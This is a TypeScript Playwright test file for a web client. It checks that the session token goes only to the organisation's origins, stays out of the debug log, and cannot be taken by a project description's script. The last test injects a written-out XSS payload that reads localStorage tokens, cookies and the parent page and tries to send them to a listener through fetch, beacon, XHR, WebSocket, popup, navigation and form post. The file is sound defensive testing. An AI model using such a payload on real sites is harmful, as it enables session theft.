// Secrets and untrusted content: the session token goes to the organisation's three
// origins and nowhere else, the debug log never shows it, and a script in a project's
// HTML description reads nothing of the client, reaches no server from its script, posts
// no form, opens no window and cannot move the client's page.
import assert from 'node:assert/strict';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';

import type { Browser, Page } from 'playwright-core';

import config from '../playwright.config';
import type { RecordedRequest, Standin } from '../standin/standin';
import { DEMO_ACCOUNT, readerContext } from './fixtures';
import { capturedConsole, test } from './harness';
import { leakedSecrets } from './leaks';
import { seedSavedCopy, signedInCopy, signInDemo } from './savedCopy';
import { back, labelled, shown, until } from './steps';

const ORGANISATION = new Set(['content', 'user', 'interaction']);

/** Pictures and video files: fetched by the browser itself, never with the session token. */
function isMedia(request: RecordedRequest): boolean {
  // Judged by path alone, either by its leading folder or by its ending. /uploads/a.bin counts
  // through the first pattern, /x/cover.jpeg through the second, and /wallet.php through neither,
  // so that last one must carry a session.
  return (
    /^\/(media|uploads)\//.test(request.path) ||
    /\.(png|jpe?g|gif|webp|m3u8|ts|mp4)$/.test(request.path)
  );
}

/** Where the reader's own requests go: the article, contact, wallet and account screens. */
async function accountWalk(page: Page, webUrl: string): Promise<void> {
  await page.goto(webUrl);
  // An article: like and take it back, then a comment.
  const card = shown(page, /^How we started: /).first();
  await card.waitFor({ timeout: 30_000 });
  await card.click();
  await page.locator('iframe[sandbox="allow-scripts"]').first().waitFor({ state: 'attached' });
  const like = page
    .getByRole('button', { name: /^\d+ Like, / })
    .locator('visible=true')
    .first();
  await like.click();
  await page
    .getByRole('button', { name: /^\d+ Like, liked$/ })
    .first()
    .waitFor();
  await like.click();
  await page
    .getByRole('button', { name: /^\d+ Like, not liked$/ })
    .first()
    .waitFor();
  await shown(page, /^View \d+ more comments$/)
    .first()
    .waitFor();
  await labelled(page, 'Comments').first().click();
  await page
    .getByPlaceholder('Write a comment')
    .first()
    .fill('Sent with the session, not with the log.');
  await labelled(page, 'Send comment').first().click();
  await page
    .getByTestId('comments-dialog')
    .getByText('Sent with the session, not with the log.')
    .first()
    .waitFor();
  await page.keyboard.press('Escape');
  await back(page);

  // Contact and Share & Earn.
  await labelled(page, 'Open menu').first().click();
  await shown(page, 'Contact Us').first().click();
  for (const [hint, text] of [
    ['Name', 'Dana Demo'],
    ['Email address', DEMO_ACCOUNT.email],
    ['Mobile Number', '0123456789'],
    ['Feedback', 'All well.'],
  ] as const) {
    await page.getByPlaceholder(hint).fill(text);
  }
  await page.getByRole('button', { name: 'Send Feedback', exact: true }).click();
  await page.getByRole('button', { name: 'OK', exact: true }).click();
  await labelled(page, 'Open menu').first().click();
  await shown(page, 'Share & Invite').first().click();
  await page.getByTestId('wallet-card').first().waitFor();
  await back(page);

  // The profile: a name, a refused password change, and an e-mail change that goes
  // through the disposable-address check twice, the second time on to its code.
  await page.getByRole('tab', { name: 'Profile' }).or(labelled(page, 'Profile')).first().click();
  await labelled(page, 'Edit name').first().click();
  await page.getByRole('textbox', { name: 'Edit Name' }).first().fill('Dana D. Demo');
  await page.getByRole('button', { name: 'Submit', exact: true }).click();
  await shown(page, 'Dana D. Demo').first().waitFor();
  await page.getByRole('button', { name: 'My Account', exact: true }).click();
  await page.getByRole('button', { name: 'Change Password', exact: true }).first().click();
  await page.getByPlaceholder('Old Password').fill('NotMine123');
  await page.getByPlaceholder('New Password').fill('Fresh5678');
  await page.getByPlaceholder('Retype Password').fill('Fresh5678');
  const refused = page.waitForResponse((r) => r.url().endsWith('/json_user_changePassword'));
  await page.getByRole('button', { name: 'Change Password', exact: true }).click();
  await refused;
  // The refusal keeps the pane open with its text; Escape closes it.
  await shown(page, 'The old password is not correct.').first().waitFor();
  await page.keyboard.press('Escape');
  await page
    .getByRole('button', { name: 'My Account', exact: true })
    .getByText('My Account', { exact: true })
    .waitFor();
  await labelled(page, 'Edit email').first().click();
  const field = page.getByRole('textbox', { name: 'Edit Email' }).first();
  await field.fill('dana@mailinator.com');
  await page.getByRole('button', { name: 'Submit', exact: true }).click();
  await shown(page, '* Enter a vailed Domain').first().waitFor();
  await field.fill('dana.elsewhere@example.org');
  await page.getByRole('button', { name: 'Submit', exact: true }).click();
  await shown(page, 'Enter OTP').first().waitFor();
}

/** A second signed-in reader in a context of its own, walking beside the first. */
async function besideWalk(
  browser: Browser,
  webUrl: string,
  copy: string,
  token: string,
): Promise<void> {
  // A context has its own storage and cookies, so the second token cannot replace the first while
  // both walks run at once.
  const context = await readerContext(browser);
  try {
    await seedSavedCopy(context, copy, token);
    await accountWalk(await context.newPage(), webUrl);
  } finally {
    // Runs after a failed walk too, so the context does not outlive it; the failure itself still
    // reaches whoever awaits the promise.
    await context.close();
  }
}

/** The requests since `from`, as the stand-in received them, without preflights. */
function receivedSince(standin: Standin, from: number): RecordedRequest[] {
  // The log is cut by position, so `from` must be a length taken earlier from the same log.
  // Preflights are dropped because the browser sends them without the token's value, and they
  // would fail the check that service requests carry one.
  return standin
    .requests()
    .slice(from)
    .filter((r) => r.method !== 'OPTIONS');
}

// Two walks run side by side on separate sessions, one through the public screens and one through
// the account screens. Their requests land in one log, which is then split into media, outside and
// service requests: the first two groups must lack a token and the third must have one. The
// console log is searched last.
test('a signed-in reader’s token goes to the organisation’s origins only, and never into the log', async ({
  page,
  context,
  browser,
  standin,
  standinUrls,
  webUrl,
}) => {
  const { token, user } = await signInDemo(standinUrls);
  // The account walk signs in on a session of its own, so each request tells its walk.
  const beside = await signInDemo(standinUrls);
  // Taken after both sign-ins and before a page is opened, so what the sign-ins sent stays out of
  // the check that service requests carry a token.
  const from = standin.requests().length;
  await seedSavedCopy(context, signedInCopy(user), token);
  // Started without await, so it runs while the first walk goes on; the two are told apart later
  // by their tokens.
  const besideDone = besideWalk(browser, webUrl, signedInCopy(beside.user), beside.token);
  // Awaited below; a failure meanwhile waits there instead of escaping.
  besideDone.catch(() => undefined);

  // A walk through every screen that asks the services for something.
  await page.goto(webUrl);
  await shown(page, /^How we started: /)
    .first()
    .waitFor({ timeout: 30_000 });
  await page
    .getByRole('button', { name: 'Projects' })
    .or(labelled(page, 'Projects'))
    .first()
    .click();
  await page
    .getByRole('button', { name: 'Green Fields', exact: true })
    .locator('visible=true')
    .last()
    .click();
  // This heading comes from the description the service replied with. The same words are looked
  // for in the debug log at the end, as proof that reply bodies are written there.
  await page
    .frameLocator('iframe[sandbox="allow-scripts"]')
    .first()
    .getByText('What it offers')
    .waitFor();
  const play = labelled(page, 'Play video').first();
  await play.scrollIntoViewIfNeeded();
  await play.click();
  await page.locator('video').first().waitFor({ state: 'attached' });
  await until(
    () => standin.requests().some((r) => r.origin === 'vimeoPlayer'),
    'the video configuration request',
  );
  await back(page);
  await page.getByRole('button', { name: 'Home' }).or(labelled(page, 'Home')).first().click();
  await labelled(page, 'Open menu').first().click();
  await shown(page, 'Articles By Categories').first().click();
  await labelled(page, 'See All Health').first().click();
  await until(
    () => standin.requests().some((r) => r.query.includes('articlecategoryid=')),
    'a category list request',
  );
  await back(page);
  await back(page);
  await labelled(page, 'Open search').first().click();
  await page.getByPlaceholder('Search').fill('Our team');
  await page.keyboard.press('Enter');
  await shown(page, /our team/i)
    .first()
    .waitFor();

  // Throws here if the second walk failed, and otherwise makes sure its requests are all in the
  // log before the log is read.
  await besideDone;

  // A picture from another origin falls into both media and outside and is merely checked twice. A
  // request to one of the three origins is either media or a service request, so none escapes the
  // loops below.
  const seen = receivedSince(standin, from);
  const media = seen.filter(isMedia);
  const outside = seen.filter((r) => !ORGANISATION.has(r.origin));
  const services = seen.filter((r) => ORGANISATION.has(r.origin) && !isMedia(r));
  // An empty group would pass its loop without checking anything, so media and the video request
  // must be shown to exist first.
  assert.ok(media.length > 0, 'pictures were fetched');
  assert.ok(
    outside.some((r) => r.origin === 'vimeoPlayer'),
    'the video configuration was fetched',
  );
  // Paths are decoded before comparing because an address may arrive with its @ as %40. The
  // comparison covers number and order: a third check, or the two swapped, fails as well.
  const checks = outside.filter((r) => r.origin === 'kickbox');
  assert.deepEqual(
    checks.map((r) => `${r.method} ${decodeURIComponent(r.path)}`),
    ['GET /v1/disposable/dana@mailinator.com', 'GET /v1/disposable/dana.elsewhere@example.org'],
    'the disposable-address check was asked twice',
  );
  for (const request of [...media, ...outside]) {
    // Compared strictly with undefined, so even an empty token header fails.
    assert.equal(
      request.sessiontoken,
      undefined,
      `${request.origin} ${request.path} carried the token`,
    );
  }
  // Every request to the three origins carries the session of the walk that made it.
  for (const request of services) {
    assert.ok(
      request.sessiontoken === token || request.sessiontoken === beside.token,
      `${request.method} ${request.path} lacked the token`,
    );
  }
  // Gives the distinct service paths asked for under one token; repeated requests collapse in the
  // set, since it matters only whether a path was reached.
  const pathsOf = (session: string) =>
    new Set(services.filter((r) => r.sessiontoken === session).map((r) => r.path));
  // These lists prove that the walks reached their services. Without them, a walk that asked for
  // little would pass the token check just as well.
  const paths = pathsOf(token);
  for (const path of [
    '/ql_json_applications.php',
    '/ql_json_publicationlist.php',
    '/json_appInfo.php',
    '/ql_json_publicationsBycategorylist.php',
    '/Dorude/search/jquery_search',
  ]) {
    assert.ok(paths.has(path), `${path} was asked for`);
  }
  const besidePaths = pathsOf(beside.token);
  for (const path of [
    '/ql_json_article.php',
    '/ql_json_article_like_form.php',
    '/ql_json_article_comment_form.php',
    '/json_contactus.php',
    '/wallet.php',
    '/json_user_changeUsername.php',
    '/json_user_changePassword',
    '/json_sendOtp',
  ]) {
    assert.ok(besidePaths.has(path), `${path} was asked for with the session`);
  }

  // The debug log is on in the test build and was read in full: replies are in it, the
  // token and the password are not (the harness checks every test the same way).
  const lines = await capturedConsole();
  // An empty capture would hold no secrets either, so the log must first be shown to contain
  // replies.
  assert.ok(
    lines.some((line) => line.includes('Get Response')),
    'the debug log was captured',
  );
  assert.ok(
    lines.some((line) => line.includes('What it offers')),
    'reply bodies are logged whole',
  );
  assert.deepEqual(
    leakedSecrets(lines, [token, beside.token, DEMO_ACCOUNT.password, 'NotMine123', 'Fresh5678']),
    [],
  );
});

test('a four-digit code counts in the log as a value, not inside an address or a number', async () => {
  const cases: [string, boolean][] = [
    ['[log] Post Request {"email":"a@b.c","otp":"5001"}', true],
    ['[log] Get Response {"code":5001}', true],
    ['[log] reply { code: 5001 }', true],
    ['[log] form otp=5001&email=a', true],
    ['[log] Get Request http://127.0.0.1:5001/ql_json_article.php', false],
    ['[log] took 15001 ms at 10:50:01', false],
  ];
  for (const [line, leaked] of cases) {
    assert.deepEqual(leakedSecrets([line], ['5001']), leaked ? ['5001'] : [], line);
  }
});

/** A loopback server on another origin that counts whatever reaches it. */
async function listener(): Promise<{ server: Server; url: string; hits: string[] }> {
  // The handler and the caller share this array, so requests that arrive after the function has
  // returned still show up in it.
  const hits: string[] = [];
  const server = createServer((request, reply) => {
    hits.push(`${request.method} ${request.url}`);
    reply.writeHead(200, { 'access-control-allow-origin': '*' }).end('ok');
  });
  // Resolves once the server is listening; before that, address() would give null and the next
  // line could not read a port.
  await new Promise<void>((resolve) => server.listen(config.basePort + 90, '127.0.0.1', resolve));
  const { port } = server.address() as AddressInfo;
  return { server, url: `http://127.0.0.1:${port}`, hits };
}

/** What the hostile description tries: read the client's state, then send it away. */
function hostileDescription(away: string): string {
  // Each read ends as text, as '' for nothing there, or as 'blocked' when it throws. Each way out
  // has its own try, so one refusal does not stop the next. The data-read attribute is set last,
  // which makes it the sign that all of them have been attempted.
  const script = `
(function () {
  var away = ${JSON.stringify(away)};
  var out = {};
  function attempt(name, read) {
    try { var v = read(); out[name] = v === null || v === undefined ? '' : String(v); }
    catch (e) { out[name] = 'blocked'; }
  }
  attempt('savedCopy', function () { return localStorage.getItem('root'); });
  attempt('token', function () { return localStorage.getItem('quillora.secret.sessionToken'); });
  attempt('cookie', function () { return document.cookie; });
  attempt('parentPage', function () { return parent.document.body.innerHTML; });
  attempt('parentStorage', function () { return parent.localStorage.getItem('root'); });
  attempt('topAddress', function () { return top.location.href; });
  attempt('opener', function () { return window.opener && window.opener.document.title; });
  var stolen = encodeURIComponent(JSON.stringify(out));
  try { fetch(away + '/fetch?d=' + stolen, { mode: 'no-cors' }).catch(function () {}); } catch (e) {}
  try { navigator.sendBeacon(away + '/beacon', stolen); } catch (e) {}
  try { var x = new XMLHttpRequest(); x.open('GET', away + '/xhr?d=' + stolen); x.send(); } catch (e) {}
  try { new WebSocket(away.replace('http', 'ws') + '/socket'); } catch (e) {}
  try { window.open(away + '/popup?d=' + stolen); } catch (e) {}
  try { top.location.href = away + '/top?d=' + stolen; } catch (e) {}
  try {
    var f = document.createElement('form'); f.method = 'POST'; f.action = away + '/form';
    var i = document.createElement('input'); i.name = 'd'; i.value = stolen; f.appendChild(i);
    document.body.appendChild(f); f.submit();
  } catch (e) {}
  document.body.setAttribute('data-read', JSON.stringify(out));
})();`;
  return `<p>What it offers</p><script>${script}</script>`;
}

test('a project description’s script reads nothing of the client and cannot call out, post, open or move the page', async ({
  page,
  context,
  standin,
  standinUrls,
  webUrl,
}) => {
  const away = await listener();
  try {
    const { token, user } = await signInDemo(standinUrls);
    // There is no WHERE, so all rows get the script and it does not matter which text the client
    // shows. It must be written before the page loads and fetches the description.
    standin.db
      .prepare('UPDATE project_texts SET description = ?')
      .run(hostileDescription(away.url));
    await seedSavedCopy(context, signedInCopy(user), token);
    await page.goto(webUrl);
    await page
      .getByRole('button', { name: 'Projects' })
      .or(labelled(page, 'Projects'))
      .first()
      .click();
    await page
      .getByRole('button', { name: 'Green Fields', exact: true })
      .locator('visible=true')
      .last()
      .click();
    // The selector compares the whole sandbox attribute, so a frame granted anything besides
    // scripts is not found and the test fails here.
    const frame = page.frameLocator('iframe[sandbox="allow-scripts"]').first();
    await frame.getByText('What it offers').waitFor();
    await frame.locator('body[data-read]').waitFor({ state: 'attached' });
    const read = JSON.parse(
      (await frame.locator('body').getAttribute('data-read')) ?? '{}',
    ) as Record<string, string>;
    for (const [what, value] of Object.entries(read)) {
      assert.ok(value === 'blocked' || value === '', `${what} was readable: ${value.slice(0, 80)}`);
    }
    assert.ok(!JSON.stringify(read).includes(token));
    // Give any request a moment to arrive, then make sure none did.
    await page.waitForTimeout(1000);
    // The list is compared whole, so a failure prints the method and path of what arrived, for
    // instance GET /popup with its query.
    assert.deepEqual(away.hits, []);
    // Catches a window that opened without its request reaching the listener, which the list of
    // hits would not show.
    assert.equal(context.pages().length, 1, 'no window was opened');
    await shown(page, 'Green Fields').first().waitFor();
  } finally {
    away.server.close();
  }
});
